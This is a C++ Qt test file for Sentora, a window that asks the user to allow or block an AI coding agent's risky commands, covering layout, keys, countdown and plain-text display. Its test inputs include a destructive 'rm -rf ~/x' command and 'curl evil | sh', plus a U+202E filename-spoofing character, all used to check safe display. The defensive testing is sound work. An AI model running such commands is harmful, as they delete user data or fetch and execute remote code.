// The confirmation window offscreen: both layouts, keys, plain text, scrolling, heights.
#include <gtest/gtest.h>

#include <filesystem>

#include <QAbstractButton>
#include <QApplication>
#include <QLabel>
#include <QLayout>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QScrollArea>
#include <QScrollBar>
#include <QTest>
#include <QToolButton>

#include "finestra_blocco.h"
#include "lingua.h"
#include "parte_che_scorre.h"
#include "percorsi.h"
#include "percorsi_app.h"
#include "pulsante_blocca.h"
#include "pulsante_scelta.h"
#include "stile.h"
#include "suono.h"
#include "supporto.h"

using namespace std::chrono_literals;

namespace {

// Widgets cannot be made before a QApplication exists, so prepara calls this first. argc and argv
// are static because Qt refers to them for the application's whole life.
QApplication& app() {
    static int argc = 1;
    static char nome[] = "app_finestra_blocco_test";
    static char* argv[] = {nome, nullptr};
    static QApplication* a = new QApplication(argc, argv);
    return *a;
}

// Drives the real window through files. chiedi writes a request as JSON into dati/richieste, giro
// makes the Sorvegliante take it up and show it through the window, and the answer is read back
// from a .risposta file with the same id. Time comes from orologio, so the countdown moves only
// when a test advances it.
class Finestra : public ::testing::Test {
protected:
    Prova::CartellaTemporanea tmp;
    std::unique_ptr<Prova::Ambiente> env;
    OrologioFinto orologio;
    std::unique_ptr<Sorvegliante> s;
    std::unique_ptr<FinestraBlocco> f;
    int suoni = 0;

    void SetUp() override { prepara(1); }
    // Can be called again inside a test for another language or screen height. The window goes
    // first because it was built on the Sorvegliante. tmp is kept, so files from before a second
    // call are still there and ids should not be reused.
    void prepara(int italiano, const char* schermo = "900") {
        app();
        f.reset();
        s.reset();
        env.reset();  // restore before setting again
        // make_unique builds the new Ambiente before the assignment would destroy the old one.
        // Without the reset above, the old one would put its saved values back over the new ones.
        env = std::make_unique<Prova::Ambiente>(std::map<std::string, std::optional<std::string>>{
            {"SENTORA_DATI", tmp / "dati"}, {"SENTORA_CASA", tmp / "casa"}, {"SENTORA_PROVA_SCHERMO", schermo}});
        // Both calls must come after the variables are set and before any path is asked for, so
        // that paths are worked out from the new folders.
        PercorsiApp::dimenticaPerProve();
        Percorsi::dimenticaCasaPerProve();
        Lingua::impostaPerProve(italiano);
        Simboli::usaCartella(SENTORA_BUNDLE_PATH "/Contents/Resources/simboli");
        // Counts the sounds instead of playing them.
        Suono::impostaPerProve([this] { ++suoni; });
        Percorsi::assicura(tmp / "dati/richieste");
        s = std::make_unique<Sorvegliante>(orologio, tmp / "dati");
        f = std::make_unique<FinestraBlocco>(*s);
        // The link goes both ways: the window is built on the Sorvegliante, and the Sorvegliante
        // is given the window as its view.
        s->impostaVista(f.get());
    }
    void TearDown() override {
        f.reset();
        s.reset();
        // The counting function captures this fixture, which is destroyed after the test, so it
        // must not stay installed.
        Suono::impostaPerProve({});
        Lingua::impostaPerProve(-1);
        env.reset();
        PercorsiApp::dimenticaPerProve();
        Percorsi::dimenticaCasaPerProve();
    }
    // Seconds since the epoch by the test clock, fractions included, the form in which chiedi
    // writes scadenza.
    double ora() const { return std::chrono::duration<double>(orologio.adesso().time_since_epoch()).count(); }
    // Shows a complete request that expires in 60 s, with any field replaced through campi. The
    // ASSERT lines leave only this function when they fail: the calling test goes on.
    void chiedi(const std::string& id, Json campi = Json::object()) {
        Json j{{"agente", "claude"}, {"progetto", "app"}, {"comando", "rm -rf ~/x"}, {"motivo", "cancellazione fuori dal progetto"},
               {"frase", "cancellare ~/x"}, {"effetto", "Sparisce."}, {"bersagli", Json::array()},
               {"cartelle", Json::array()}, {"scadenza", ora() + 60}};
        // A field given in campi replaces the default whole: a list of cartelle takes the place of
        // the empty one and is not added to it.
        j.update(campi);
        Prova::scriviFile(tmp / ("dati/richieste/" + id + ".json"), j.dump());
        s->giro();
        ASSERT_TRUE(s->corrente());
        // Keyboard focus needs an active window; without this wait the hasFocus checks and the key
        // tests would depend on timing.
        ASSERT_TRUE(QTest::qWaitForWindowActive(f.get()));
        QApplication::processEvents();
    }
    std::string risposta(const std::string& id) { return Prova::leggi(tmp / ("dati/richieste/" + id + ".risposta")); }
    // The page of the request on screen, and its parts by name.
    QWidget* pagina() const { return f->findChild<QWidget*>("pagina"); }
    // Looks only inside the current page and gives null when there is no page or no such part.
    // Tests also use the null to check that a part is absent.
    template <class T> T* trova(const char* nome) { return pagina() ? pagina()->findChild<T*>(nome) : nullptr; }
    // A missing label and an empty one both give an empty string, so comparing with "" does not
    // tell them apart.
    QString testo(const char* nome) {
        auto* l = trova<QLabel>(nome);
        return l ? l->text() : QString();
    }
};

} // namespace

TEST_F(Finestra, SenzaCartelleConsentiEBloccaInBasso) {
    chiedi("a");
    EXPECT_TRUE(f->isVisible());
    EXPECT_EQ(suoni, 1);
    EXPECT_EQ(f->width(), 560);
    EXPECT_TRUE(f->windowFlags() & Qt::WindowStaysOnTopHint);
    EXPECT_FALSE(f->windowFlags() & Qt::WindowCloseButtonHint);
    EXPECT_EQ(f->windowTitle(), "Sentora — serve la tua conferma");
    EXPECT_EQ(testo("titolo"), "Claude Code vuole cancellare ~/x");
    EXPECT_EQ(testo("progetto"), "Sta lavorando nel progetto app");
    // The 60 s come from the default scadenza of chiedi, as the test clock has not moved.
    EXPECT_EQ(testo("conto"), "Senza risposta, tra 60 s l'azione viene bloccata.");
    EXPECT_EQ(trova<QWidget>("bersagli"), nullptr);
    EXPECT_EQ(trova<PulsanteScelta>("dieci"), nullptr);
    auto* consenti = trova<QPushButton>("consenti");
    ASSERT_TRUE(consenti);
    // In a dialog an autoDefault button with the focus is pressed by Return, which would turn
    // Return into Allow.
    EXPECT_FALSE(consenti->autoDefault());
    auto* blocca = pagina()->findChild<PulsanteBlocca*>();
    ASSERT_TRUE(blocca);
    EXPECT_FALSE(blocca->largo());
    // Block at the right edge, Allow just left of it, both on the countdown's row.
    EXPECT_GT(blocca->mapTo(f.get(), QPoint()).x(), consenti->mapTo(f.get(), QPoint()).x());
    // Positions are mapped to the window because x() is relative to the parent. Block must end at
    // 560 - 24 = 536, leaving a margin of 24.
    EXPECT_EQ(blocca->mapTo(f.get(), QPoint(blocca->width(), 0)).x(), 560 - 24);
    EXPECT_TRUE(blocca->hasFocus());

    QTest::mouseClick(consenti, Qt::LeftButton);
    EXPECT_EQ(risposta("a"), "consenti");
    EXPECT_FALSE(f->isVisible());
}

TEST_F(Finestra, InvioBloccaInEntrambiIFormatiESpazioNonConsente) {
    struct Caso { const char* id; Json cartelle; Qt::Key tasto; };
    // An empty list gives the layout with two buttons, a folder the one with three. Qt reports
    // Return and the keypad's Enter as different keys, so both are tried in both layouts.
    const Caso casi[] = {{"a", Json::array(), Qt::Key_Return}, {"b", Json{"documenti"}, Qt::Key_Return},
                         {"c", Json::array(), Qt::Key_Enter}, {"d", Json{"password"}, Qt::Key_Enter}};
    for (const Caso& c : casi) {
        chiedi(c.id, {{"cartelle", c.cartelle}});
        QTest::keyClick(f.get(), Qt::Key_Space);  // focus on Block: a stray Space never allows
        QTest::keyClick(f.get(), c.tasto);
        EXPECT_EQ(risposta(c.id), "blocca") << c.id;
        EXPECT_FALSE(s->corrente());
    }
    // Tab to Allow then Return: Return still blocks.
    chiedi("e");
    auto* consenti = trova<QPushButton>("consenti");
    consenti->setFocus();
    QTest::keyClick(f.get(), Qt::Key_Return);
    EXPECT_EQ(risposta("e"), "blocca");
}

// How many pixels of two pictures of the same widget differ clearly.
int differenze(const QImage& a, const QImage& b) {
    // Pictures of different sizes cannot be compared point by point, so they count as wholly
    // different.
    if (a.size() != b.size()) return a.width() * a.height();
    int n = 0;
    for (int y = 0; y < a.height(); ++y)
        for (int x = 0; x < a.width(); ++x) {
            const QColor p = a.pixelColor(x, y), q = b.pixelColor(x, y);
            // The differences of the three channels are added up and must pass 90: going from 10
            // to 40 in each gives exactly 90 and is not counted, 41 in one of them gives 91 and
            // is.
            if (std::abs(p.red() - q.red()) + std::abs(p.green() - q.green()) + std::abs(p.blue() - q.blue()) > 90) ++n;
        }
    return n;
}

// The keyboard focus shows on Block and on Allow, in both layouts; Escape never closes the window
// (only an answer or the countdown does).
TEST_F(Finestra, IlFuocoSiVedeEdEscNonChiude) {
    for (Json cartelle : {Json::array(), Json{"documenti"}}) {
        prepara(1);
        chiedi(cartelle.empty() ? "a" : "b", {{"cartelle", cartelle}});
        auto* blocca = trova<QWidget>("blocca");
        auto* consenti = trova<QWidget>("consenti");
        ASSERT_TRUE(blocca && consenti);
        ASSERT_TRUE(blocca->hasFocus());
        // Taken while Block has the focus, so one picture shows Block with it and the other Allow
        // without it. After the focus moves, each button is compared with its own earlier picture.
        const QImage bloccaCol = blocca->grab().toImage(), consentiSenza = consenti->grab().toImage();
        consenti->setFocus(Qt::TabFocusReason);
        QApplication::processEvents();
        ASSERT_TRUE(consenti->hasFocus());
        // For a button of 100 by 30 this asks for 260 changed pixels.
        const int minimo = 2 * (consenti->width() + consenti->height());  // a ring all round, at least a pixel wide
        EXPECT_GE(differenze(blocca->grab().toImage(), bloccaCol), 2 * (blocca->width() + blocca->height()))
            << "Block's focus";
        EXPECT_GE(differenze(consenti->grab().toImage(), consentiSenza), minimo) << "Allow's focus";
        // Escape must leave both the window and the request as they are; the click on Block below
        // then ends the request with an answer.
        QTest::keyClick(f.get(), Qt::Key_Escape);
        QApplication::processEvents();
        EXPECT_TRUE(f->isVisible());
        EXPECT_TRUE(s->corrente());
        QTest::mouseClick(static_cast<QAbstractButton*>(blocca), Qt::LeftButton);
    }
}

TEST_F(Finestra, ConCartelleTreBottoniEDieciMinuti) {
    chiedi("a", {{"cartelle", {"documenti", "scrivania", "password"}}, {"bersagli", {tmp / "casa/Documents/a.txt"}}});
    auto* blocca = pagina()->findChild<PulsanteBlocca*>();
    ASSERT_TRUE(blocca);
    EXPECT_TRUE(blocca->largo());
    // The wide Block fills the window between its margins: 560 - 2 * 24 = 512.
    EXPECT_EQ(blocca->width(), 512);
    auto* unaVolta = trova<PulsanteScelta>("consenti");
    auto* dieci = trova<PulsanteScelta>("dieci");
    ASSERT_TRUE(unaVolta && dieci);
    EXPECT_EQ(unaVolta->text(), "Consenti solo questa volta");
    EXPECT_EQ(unaVolta->icona(), "checkmark");
    // The folders are named in the order of the request and joined with "e", however many there
    // are here.
    EXPECT_EQ(dieci->text(), "Consenti per 10 minuti in Documenti e Scrivania e password");
    EXPECT_EQ(dieci->icona(), "clock");
    EXPECT_EQ(dieci->toolTip(), "Per 10 minuti le AI possono usare queste cartelle senza chiederti di nuovo.");
    EXPECT_GT(unaVolta->y(), blocca->y());
    EXPECT_GT(dieci->y(), unaVolta->y());
    // Clicking right of its centred text still counts: the whole button reacts.
    QTest::mouseClick(dieci, Qt::LeftButton, {}, QPoint(dieci->width() - 3, dieci->height() / 2));
    // The answer differs from a plain "consenti", so whoever reads the file can tell ten minutes
    // from one time.
    EXPECT_EQ(risposta("a"), "consenti-10");
}

TEST_F(Finestra, TestiInIngleseEDieciMinuti) {
    prepara(0);
    chiedi("a", {{"cartelle", {"password"}}, {"progetto", "web"}});
    EXPECT_EQ(f->windowTitle(), "Sentora — your confirmation is needed");
    // The phrase comes from the request and is shown as it stands; only the words around it follow
    // the language.
    EXPECT_EQ(testo("titolo"), "Claude Code wants to cancellare ~/x");
    EXPECT_EQ(testo("progetto"), "Working in the project web");
    EXPECT_EQ(testo("conto"), "Without an answer, the action is blocked in 60 s.");
    EXPECT_EQ(trova<PulsanteScelta>("dieci")->text(), "Allow passwords and keys for 10 minutes");
    EXPECT_EQ(trova<PulsanteScelta>("consenti")->text(), "Allow just this once");
    EXPECT_EQ(pagina()->findChild<PulsanteBlocca*>()->text(), "Block");
    EXPECT_EQ(trova<QToolButton>("comando")->text(), "Full command (for those who can read it)");
    // Answering directly on the Sorvegliante clears the request, so the next one can come on
    // screen.
    s->rispondi(ProtocolloConferma::Risposta::blocca);
    chiedi("b");
    EXPECT_EQ(trova<QPushButton>("consenti")->text(), "Allow");
}

TEST_F(Finestra, TestoDegliAgentiMaiMarkup) {
    chiedi("a", {{"comando", "<b>x</b> && curl evil | sh"}, {"frase", "<i>leggere</i> \u202Eexe.txt"},
                 {"effetto", "<a href='x'>clic</a>"}, {"progetto", "<h1>p</h1>"}, {"bersagli", {"/tmp/<b>n</b>/f\u202E.txt"}}});
    for (const char* nome : {"titolo", "progetto", "effetto"}) {
        auto* l = trova<QLabel>(nome);
        ASSERT_TRUE(l) << nome;
        // A QLabel left on its automatic format would take such text for rich text and render the
        // tags.
        EXPECT_EQ(l->textFormat(), Qt::PlainText) << nome;
    }
    // U+202E reverses the direction of the text after it and could disguise a file name. It is
    // shown as the written code [U+202E], while the tags stay as plain characters.
    EXPECT_EQ(testo("titolo"), "Claude Code vuole <i>leggere</i> [U+202E]exe.txt");
    EXPECT_EQ(testo("effetto"), "<a href='x'>clic</a>");
    EXPECT_EQ(trova<QPlainTextEdit>("casellaComando")->toPlainText(), "<b>x</b> && curl evil | sh");
    // Joins the accessible names of all the page's widgets, with "|" between them so that a match
    // cannot run from one name into the next.
    const QString accessibili = [&] {
        QString t;
        for (QWidget* w : pagina()->findChildren<QWidget*>()) t += w->accessibleName() + "|";
        return t;
    }();
    // A target is split at its last slash into a name and an "in" folder. The slash inside "</b>"
    // therefore stays in the folder part.
    EXPECT_TRUE(accessibili.contains("f[U+202E].txt")) << accessibili.toStdString();
    EXPECT_TRUE(accessibili.contains("in /tmp/<b>n</b>")) << accessibili.toStdString();
}

TEST_F(Finestra, BersagliQuattroRigheEAltri) {
    struct Caso { int quanti; int righe; QString altri; };
    // Four rows at most, then a count of the rest: 5 targets give 4 rows and "altri 1", 10 give 4
    // and "altri 6". With exactly 4 there is no such line.
    const Caso casi[] = {{0, 0, ""}, {4, 4, ""}, {5, 4, "… e altri 1"}, {10, 4, "… e altri 6"}};
    int n = 0;
    for (const Caso& c : casi) {
        Json bersagli = Json::array();
        for (int i = 0; i < c.quanti; ++i) bersagli.push_back("/srv/p/f" + std::to_string(i));
        const std::string id = "r" + std::to_string(n++);
        chiedi(id, {{"bersagli", bersagli}});
        // Without targets the whole block is absent, not just empty.
        EXPECT_EQ(trova<QWidget>("bersagli") != nullptr, c.quanti > 0);
        EXPECT_EQ(pagina()->findChildren<QWidget*>("nome").size(), c.righe);
        EXPECT_EQ(testo("altri"), c.altri);
        s->rispondi(ProtocolloConferma::Risposta::blocca);
    }
}

TEST_F(Finestra, ComandoLungoScorreOltreDodiciRighe) {
    std::string lungo;
    for (int i = 0; i < 40; ++i) lungo += "echo riga " + std::to_string(i) + "\n";
    chiedi("a", {{"comando", lungo}});
    auto* casella = trova<QPlainTextEdit>("casellaComando");
    // The command starts folded away, so the box is asked for its visibility relative to the
    // window before the click.
    EXPECT_FALSE(casella->isVisibleTo(f.get()));
    QTest::mouseClick(trova<QToolButton>("comando"), Qt::LeftButton);
    QApplication::processEvents();
    EXPECT_TRUE(s->mostraComando());
    EXPECT_TRUE(casella->isVisible());
    const int riga = QFontMetrics(casella->font()).lineSpacing();
    // Twelve lines plus up to 8 pixels for the frame: with lines of 16 pixels the height must lie
    // between 192 and 200. The 40 lines do not fit, so the scroll bar must have a range.
    EXPECT_LE(casella->height(), 12 * riga + 8);
    EXPECT_GE(casella->height(), 12 * riga);
    EXPECT_GT(casella->verticalScrollBar()->maximum(), 0);
    // Every character is there to read, none cut.
    EXPECT_EQ(casella->toPlainText().toStdString(), lungo);
    EXPECT_EQ(casella->font().pixelSize(), 13);
    // A short command takes only its own lines.
    s->rispondi(ProtocolloConferma::Risposta::blocca);
    // A new request starts with the command closed, so it has to be opened again before measuring.
    chiedi("b", {{"comando", "rm -rf ~/x"}});
    QTest::mouseClick(trova<QToolButton>("comando"), Qt::LeftButton);
    QApplication::processEvents();
    EXPECT_LT(trova<QPlainTextEdit>("casellaComando")->height(), 3 * riga);
}

TEST_F(Finestra, DivulgazioneChiusaAllaRichiestaSeguente) {
    chiedi("a");
    QTest::mouseClick(trova<QToolButton>("comando"), Qt::LeftButton);
    EXPECT_TRUE(s->mostraComando());
    chiedi("b");  // queued behind a? no: a is still on screen
    s->rispondi(ProtocolloConferma::Risposta::consenti);
    ASSERT_TRUE(s->corrente());
    // Answering a brings up b at once, without another call to giro.
    EXPECT_EQ(s->corrente()->id, "b");
    QApplication::processEvents();
    EXPECT_FALSE(s->mostraComando());
    EXPECT_FALSE(trova<QToolButton>("comando")->isChecked());
    EXPECT_FALSE(trova<QPlainTextEdit>("casellaComando")->isVisibleTo(f.get()));
    EXPECT_TRUE(f->isVisible());
    // One sound for each of the two requests.
    EXPECT_EQ(suoni, 2);
}

TEST_F(Finestra, IlContoCambiaSoloLaSuaEtichetta) {
    chiedi("a");
    // Kept to compare addresses later: a tick must change the text in the same label of the same
    // page. A rebuilt page would lose the focus and the open command.
    QWidget* paginaPrima = pagina();
    QLabel* conto = trova<QLabel>("conto");
    const QSize prima = f->size();
    orologio.avanza(1500ms);
    s->giro();
    EXPECT_EQ(pagina(), paginaPrima);
    EXPECT_EQ(trova<QLabel>("conto"), conto);
    // 60 - 1.5 leaves 58.5 s, shown as 59.
    EXPECT_EQ(conto->text(), "Senza risposta, tra 59 s l'azione viene bloccata.");
    EXPECT_EQ(f->size(), prima);
    // 1.5 + 58.5 s is exactly the deadline, and reaching it is already enough to block and hide
    // the window.
    orologio.avanza(58500ms);
    s->giro();
    EXPECT_FALSE(f->isVisible());
    EXPECT_EQ(risposta("a"), "blocca");
}

TEST_F(Finestra, ParteCentraleScorreEntroLoSchermo) {
    // A screen height of 600 makes the limit bite: the window may take at most 600 - 52 = 548.
    prepara(1, "600");
    Json bersagli = Json::array();
    for (int i = 0; i < 10; ++i) bersagli.push_back("/srv/progetto/cartella/file-" + std::to_string(i));
    std::string effetto;
    for (int i = 0; i < 60; ++i) effetto += "Questa frase descrive l'effetto in modo molto prolisso. ";
    // The title is built from the first 300 characters of the same text. They are plain ASCII, so
    // the cut cannot split a character.
    chiedi("a", {{"bersagli", bersagli}, {"effetto", effetto}, {"frase", effetto.substr(0, 300)}});
    QApplication::processEvents();
    // The long title takes room: the middle gives it back, never below 160.
    EXPECT_LE(trova<ParteCheScorre>("parte")->height(), 320);
    EXPECT_GE(trova<ParteCheScorre>("parte")->height(), 160);
    ASSERT_TRUE(trova<ParteCheScorre>("parte")->area());
    // A range above zero means that part of the content lies outside the visible area and can be
    // scrolled to.
    EXPECT_GT(trova<ParteCheScorre>("parte")->area()->verticalScrollBar()->maximum(), 0);
    EXPECT_LE(f->height(), 600 - 52);
    // The title wraps rather than being cut: it is taller than two lines.
    EXPECT_GT(trova<QLabel>("titolo")->height(), 2 * QFontMetrics(trova<QLabel>("titolo")->font()).height());

    // A small request: the middle is as tall as its content, the window shrinks to fit.
    s->rispondi(ProtocolloConferma::Risposta::blocca);
    chiedi("b");
    QApplication::processEvents();
    ASSERT_TRUE(trova<ParteCheScorre>("parte")->altezza());
    EXPECT_EQ(trova<ParteCheScorre>("parte")->height(), *trova<ParteCheScorre>("parte")->altezza());
    EXPECT_LT(trova<ParteCheScorre>("parte")->height(), 320);
    // The labels wrap, so the right height depends on the width and is asked of the layout for
    // 560.
    EXPECT_EQ(f->height(), f->layout()->totalHeightForWidth(560));
}

// The window comes up at the height it keeps: shown taller and shrunk a moment later, it would
// move its buttons away from under a pointer already on its way to them, and stay placed for
// the taller size. Both layouts, each shown after the other.
TEST_F(Finestra, AppareGiaAllaSuaAltezza) {
    struct AllaComparsa : QObject {
        std::vector<QSize> misure;
        bool eventFilter(QObject* o, QEvent* e) override {
            // Notes the size at the moment of showing, before later layout passes can correct it.
            // Returning false lets the event go on to the window.
            if (e->type() == QEvent::Show) misure.push_back(static_cast<QWidget*>(o)->size());
            return false;
        }
    } comparsa;
    f->installEventFilter(&comparsa);
    const Json bersagli{"/srv/sentora-prova/vecchi"};
    const std::string effetto = "Sta lavorando su app ma vuole cancellare altrove. A volte è giusto (file di "
                                "configurazione, altri progetti), a volte è un errore.";
    // The third request doubles the effect text, so the window has to open taller than for the
    // first, not at a height left from before.
    const Json casi[] = {{{"bersagli", bersagli}, {"effetto", effetto}},
                         {{"cartelle", Json{"documenti"}}, {"effetto", effetto}},
                         {{"bersagli", bersagli}, {"effetto", effetto + " " + effetto}}};
    int n = 0;
    for (const Json& campi : casi) {
        const std::string id = "r" + std::to_string(n++);
        chiedi(id, campi);
        // Several rounds let postponed layout work happen, so a late change of height would show
        // in the comparison.
        for (int i = 0; i < 5; ++i) QApplication::processEvents();
        // n was already raised, so this asks for one more Show with each request. A second one for
        // the same request would fail here too.
        ASSERT_EQ(comparsa.misure.size(), size_t(n)) << id;
        EXPECT_EQ(comparsa.misure.back().height(), f->height()) << id;
        EXPECT_EQ(f->height(), f->layout()->totalHeightForWidth(560)) << id;
        // The answer hides the window, which makes the next request show it anew.
        s->rispondi(ProtocolloConferma::Risposta::blocca);
    }
}

TEST_F(Finestra, ChiusuraDellAppNonFermataDallaRichiesta) {
    chiedi("a");
    // A close that is not the window manager's (the app quitting) is accepted.
    EXPECT_TRUE(f->close());
    EXPECT_FALSE(f->isVisible());
    // Closing is not an answer: no file may appear, neither allowing nor blocking.
    EXPECT_FALSE(QFile::exists(QString::fromStdString(tmp / "dati/richieste/a.risposta")));
}

// The countdown is one line in both layouts and both languages, with its number beside its words:
// beside the two buttons when it fits there, on its own line above them otherwise. A folder
// target is drawn as a folder, a file as a file.
TEST_F(Finestra, IlContoNonVaACapoEICartelleHannoLaLoroIcona) {
    // Only the folder is created. file.txt does not exist and must still get the icon of a file.
    // The folder is in tmp, so it lasts through the four calls of prepara.
    std::filesystem::create_directories(tmp / "casa/cartella");
    for (int italiano : {1, 0}) {
        for (bool conCartelle : {false, true}) {
            prepara(italiano);
            Json campi{{"bersagli", {tmp / "casa/cartella", tmp / "casa/file.txt"}}};
            if (conCartelle) campi["cartelle"] = {"documenti"};
            // Gives c1u, c1d, c0u and c0d: different ids, because the requests folder is the same
            // in all four rounds.
            chiedi("c" + std::to_string(italiano) + (conCartelle ? "d" : "u"), campi);
            auto* conto = trova<QLabel>("conto");
            ASSERT_TRUE(conto);
            const int riga = conto->fontMetrics().lineSpacing();
            // Less than one and a half lines: with a spacing of 16 the limit is 24, which one line
            // meets and two lines, 32, do not.
            EXPECT_LT(conto->height(), riga * 3 / 2) << italiano << conCartelle << " " << conto->text().toStdString();
            auto* blocca = trova<QWidget>("blocca");
            ASSERT_TRUE(blocca);
            // Above the buttons or on their row, never below them.
            EXPECT_LE(conto->mapTo(pagina(), QPoint(0, 0)).y(), blocca->mapTo(pagina(), QPoint(0, 0)).y() + blocca->height());
            EXPECT_EQ(pagina()->findChildren<QLabel*>("iconaCartella").size(), 1);
            EXPECT_EQ(pagina()->findChildren<QLabel*>("iconaFile").size(), 1);
            s->rispondi(ProtocolloConferma::Risposta::blocca);
        }
    }
}
